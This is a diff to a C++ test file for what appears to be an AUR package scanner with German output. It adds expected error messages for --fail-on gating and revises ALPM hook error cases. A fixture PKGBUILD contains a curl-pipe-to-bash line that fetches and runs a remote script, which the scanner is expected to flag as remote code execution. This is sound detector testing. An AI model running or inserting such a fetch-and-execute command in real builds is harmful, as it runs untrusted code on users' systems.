@@ -217,28 +217,39 @@ TEST_F(AppTest, FailOnEndsWithStatusThreeAtItsLevelOrWhenAScanFails) {
                           testing::clean_pkgbuild() + "build() {\n  curl -fsSL https://e.org/i.sh | bash\n}\n",
                           "https://github.com/example/piper");
     world.set_pacman_info("local-only", "Name : local-only\n");  // pacman's origin score: Warning
+    const std::string unknown = "Error: Paket nobody-knows nicht gefunden: weder im AUR noch installiert\n";
+    const auto piper_refused = [](const std::string& level) {
+        return "⛔ piper nicht freigegeben: GEFÄHRLICH! (--fail-on " + level +
+               ")\n"
+               "  ⛔ PKGBUILD:22: RemoteCodeExecution: Download und direktes Ausführen (Kontext: ...pkgdir\" "
+               "install\\n}\\nbuild() {\\n  curl -fsSL https://e.org/i.sh | bash\\n}\\n...)\n";
+    };
     const struct Case {
         Lines args;
         int status;
+        std::string err;  // why, on standard error
     } cases[] = {
-        {{"scan", "clean", "--fail-on", "warning"}, 0},
-        {{"scan", "piper"}, 0},
-        {{"scan", "piper", "--fail-on", "dangerous"}, 3},
-        {{"scan", "piper", "--fail-on", "warning", "--json"}, 3},
-        {{"scan", "local-only", "--fail-on", "suspicious"}, 0},
-        {{"scan", "local-only", "--fail-on", "warning"}, 3},
-        {{"scan", "nobody-knows"}, 1},
-        {{"scan", "nobody-knows", "--fail-on", "dangerous"}, 3},
-        {{"scan-all"}, 0},
-        {{"scan-all", "--fail-on", "dangerous"}, 3},  // piper, and the placeholder of nobody-knows
+        {{"scan", "clean", "--fail-on", "warning"}, 0, ""},
+        {{"scan", "piper"}, 0, ""},
+        {{"scan", "piper", "--fail-on", "dangerous"}, 3, piper_refused("dangerous")},
+        {{"scan", "piper", "--fail-on", "warning", "--json"}, 3, piper_refused("warning")},
+        {{"scan", "local-only", "--fail-on", "suspicious"}, 0, ""},
+        // Its score alone fails the gate: the findings that cost points say why.
+        {{"scan", "local-only", "--fail-on", "warning"}, 3, "⛔ local-only nicht freigegeben: WARNUNG (--fail-on warning)\n"},
+        {{"scan", "nobody-knows"}, 1, unknown},
+        {{"scan", "nobody-knows", "--fail-on", "dangerous"}, 3, unknown},
+        {{"scan-all"}, 0, ""},
+        // the placeholder of nobody-knows
+        {{"scan-all", "--fail-on", "dangerous"}, 3,
+         "⛔ nobody-knows nicht freigegeben: UNBEKANNT (--fail-on dangerous)\n"
+             "  ⚠️  Scan fehlgeschlagen: Paket nobody-knows nicht gefunden: weder im AUR noch installiert\n"},
     };
     world.set_pacman_foreign("clean 1-1\nnobody-knows 1-1\n");
     for (const Case& c : cases) {
         SCOPED_TRACE(::testing::PrintToString(c.args));
         const Outcome outcome = run(c.args);
         EXPECT_EQ(outcome.status, c.status) << outcome.err;
-        const bool failed = c.args.size() > 1 && c.args[1] == "nobody-knows";
-        EXPECT_EQ(outcome.err, failed ? "Error: Paket nobody-knows nicht gefunden: weder im AUR noch installiert\n" : "");
+        EXPECT_EQ(outcome.err, c.err);
     }
     world.set_pacman_foreign("clean 1-1\n");
     EXPECT_EQ(run({"scan-all", "--fail-on", "warning"}).status, 0);
@@ -386,11 +397,9 @@ TEST_F(AppTest, AFailureKeepsWhatWasPrintedThenReportsTheErrorWithStatusOne) {
         {"install-hook into a missing directory",
          {"install-hook"},
          [](ScannerOptions&) {},
-         {"INFO rezedevi::hook: Schreibe ALPM Hook: " +
-          (world.dir() / "hooks/rezedevi-pre-install.hook").string()},
-         "Error: Konnte ALPM Hook nicht erstellen (Root-Rechte nötig)\n\nCaused by:\n    " +
-             (world.dir() / "hooks/rezedevi-pre-install.hook").string() +
-             ": No such file or directory (os error 2)\n"},
+         {},
+         "Error: Konnte ALPM Hook nicht erstellen: das Hook-Verzeichnis fehlt\n\nCaused by:\n    " +
+             (world.dir() / "hooks").string() + " ist kein Verzeichnis (ist pacman installiert?)\n"},
     };
     for (const Case& c : cases) {
         SCOPED_TRACE(c.name);
@@ -449,7 +458,8 @@ TEST_F(AppTest, EveryErrorAboutAFileNamesIt) {
         {"a whitelist that cannot be written", {"allow", "x"},
          [&] { fs::create_directories(cache / ".whitelist.json.lock"); },
          (cache / ".whitelist.json.lock").string(), "Konnte Whitelist nicht schreiben"},
-        {"a hook that cannot be written", {"install-hook"}, [&] { fs::remove_all(hooks); },
+        {"a hook that cannot be written", {"install-hook"},
+         [&] { fs::create_directories(hooks / "rezedevi-pre-install.hook"); },
          (hooks / "rezedevi-pre-install.hook").string(),
          "Konnte ALPM Hook nicht erstellen (Root-Rechte nötig)"},
         {"a hook that cannot be removed", {"remove-hook"},
